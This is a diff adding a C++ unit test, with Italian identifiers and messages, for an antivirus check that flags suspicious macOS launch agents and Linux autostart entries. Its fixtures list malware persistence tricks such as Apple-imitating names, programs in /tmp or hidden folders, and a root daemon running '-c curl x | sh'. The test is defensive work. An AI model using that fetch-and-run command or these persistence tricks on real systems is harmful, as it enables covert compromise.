@@ -1,0 +1,93 @@
+// The start-up entries judged: the tricks of Mac malware (Apple's names, an
+// administrator script, a program in a hidden, shared or temporary folder),
+// then signed, unsigned, vanished and own entries.
+#include <gtest/gtest.h>
+
+#include "motore/Antivirus/ControlloServizi.h"
+#include "supporto/Fixture.h"
+
+namespace velto::prova {
+namespace {
+
+using Tipo = FirmaMac::Tipo;
+using Livello = ControlloMac::Livello;
+using ControlliMac::Servizio;
+namespace fs = std::filesystem;
+
+TEST(ControlloServizi, RegoleNellOrdine) {
+    LuoghiDiProva luoghi;
+    const std::string casa = luoghi.casa().string();
+    const std::string utente = "il tuo utente", sistema = "il sistema, come amministratore";
+    const std::vector<Servizio> servizi{
+        {"/L/com.apple.finto.plist", "com.esempio.finto", "/opt/firmato", std::nullopt, utente, false},
+        {"/L/a.plist", "com.apple.accountsd", "/opt/firmato", std::nullopt, utente, false},
+        {"/D/d.plist", "com.esempio.demone", "/bin/zsh", "-c curl x | sh", sistema, true},
+        {"/L/z.plist", "com.esempio.zsh", "/bin/zsh", casa + "/s.sh", utente, false},   // an agent: not that rule
+        {"/L/t.plist", "com.esempio.tmp", "/tmp/x", std::nullopt, utente, false},
+        {"/L/n.plist", "com.esempio.nascosto", casa + "/.cache/.x/p", std::nullopt, utente, false},
+        {"/L/s.plist", "com.esempio.sparito", "/opt/sparito", std::nullopt, utente, false},
+        {"/L/u.plist", "com.esempio.libero", "/opt/libero", std::nullopt, utente, false},
+    };
+    const FirmaMac firmato{Tipo::devid, "Esempio Srl", true};
+    const std::vector<FirmaMac> firme{firmato, firmato, {Tipo::apple, "Debian", true}, {Tipo::apple, "Debian", true},
+                                      firmato, firmato, {Tipo::manca, "il programma non c'è più", false},
+                                      {Tipo::nessuna, "nessuna firma", false}};
+    const auto esito = giudicaServizi(servizi, firme, false);
+    std::vector<std::string> sospetti;
+    for (const auto& r : esito.righe)
+        if (r.livello == Livello::problema) sospetti.push_back(r.titolo + " | " + r.spiegazione);
+    const std::string luglio =
+        "Questo servizio si chiama come un servizio di Apple ma sta fuori dalle cartelle di sistema: è il trucco del "
+        "malware di luglio.";
+    const std::string strano = "Questo servizio avvia un programma da una cartella nascosta, condivisa o temporanea.";
+    EXPECT_EQ(sospetti, (std::vector<std::string>{
+                            "com.esempio.finto | " + luglio, "com.apple.accountsd | " + luglio,
+                            "com.esempio.demone | Questo servizio fa girare un copione come amministratore: lo schema "
+                            "tipico dei malware per Mac.",
+                            "com.esempio.tmp | " + strano, "com.esempio.nascosto | " + strano}));
+    ASSERT_EQ(esito.trovati.size(), 5u);
+    EXPECT_EQ(esito.trovati[2].percorso, "/D/d.plist");
+    EXPECT_EQ(esito.trovati[2].regole.front().nome, "Servizio sospetto");
+    // The suspicious row names what starts, the home as "~".
+    EXPECT_EQ(esito.righe[4].dettagli,
+              std::vector<std::string>{"com.esempio.nascosto · parte per il tuo utente · avvia ~/.cache/.x/p"});
+
+    const std::vector<ControlloMac> riassunto(esito.righe.begin() + 5, esito.righe.end());
+    ASSERT_EQ(riassunto.size(), 3u);
+    EXPECT_EQ(riassunto[0].valore, "1 su 8");
+    EXPECT_EQ(riassunto[0].dettagli, std::vector<std::string>{"com.esempio.zsh · Debian"});
+    EXPECT_EQ(riassunto[1].titolo, "Senza firma di uno sviluppatore");
+    EXPECT_EQ(riassunto[1].dettagli, std::vector<std::string>{
+                                         "com.esempio.libero · parte per il tuo utente · avvia /opt/libero · nessuna firma"});
+    EXPECT_EQ(riassunto[2].titolo, "Puntano a un programma sparito");
+    EXPECT_EQ(riassunto[2].livello, Livello::info);
+
+    const auto vuoto = giudicaServizi({}, {}, false);
+    ASSERT_EQ(vuoto.righe.size(), 1u);
+    EXPECT_EQ(vuoto.righe[0].valore, "0 su 0");
+}
+
+// On a fixture system: an autostart entry running a program from /tmp and a
+// user unit whose program is a hidden file are findings; a package's program is signed.
+TEST(ControlloServizi, VociDiAvvioDiLinux) {
+    LuoghiDiProva luoghi;
+    const fs::path casa = luoghi.casa(), radice = luoghi.radice();
+    scriviFile(casa / ".config/autostart/agente.desktop", "[Desktop Entry]\nType=Application\nExec=/tmp/agente --x\n");
+    scriviFile(casa / ".config/systemd/user/nascosto.service", "[Service]\nExecStart=%h/.local/.n\n");
+    scriviFile(radice / "etc/xdg/autostart/rete.desktop", "[Desktop Entry]\nExec=/usr/bin/rete\n");
+    scriviFile(radice / "usr/bin/rete", std::string("\x7f" "ELF", 4));
+    scriviFile(radice / "var/lib/dpkg/info/rete.list", "/usr/bin/rete\n");
+
+    const auto esito = controllaServiziAllAvvio();
+    ASSERT_EQ(esito.trovati.size(), 2u);
+    EXPECT_EQ(esito.trovati[0].percorso, (casa / ".config/autostart/agente.desktop").string());
+    EXPECT_EQ(esito.trovati[1].percorso, (casa / ".config/systemd/user/nascosto.service").string());
+    EXPECT_GT(esito.trovati[0].byte, 0);
+    ASSERT_EQ(esito.righe.size(), 3u);
+    EXPECT_EQ(esito.righe[2].titolo, "Firmati da sviluppatori registrati");
+    EXPECT_EQ(esito.righe[2].valore, "1 su 3");
+    EXPECT_EQ(esito.righe[2].dettagli, std::vector<std::string>{"rete · Debian"});
+}
+
+}  // namespace
+}  // namespace velto::prova
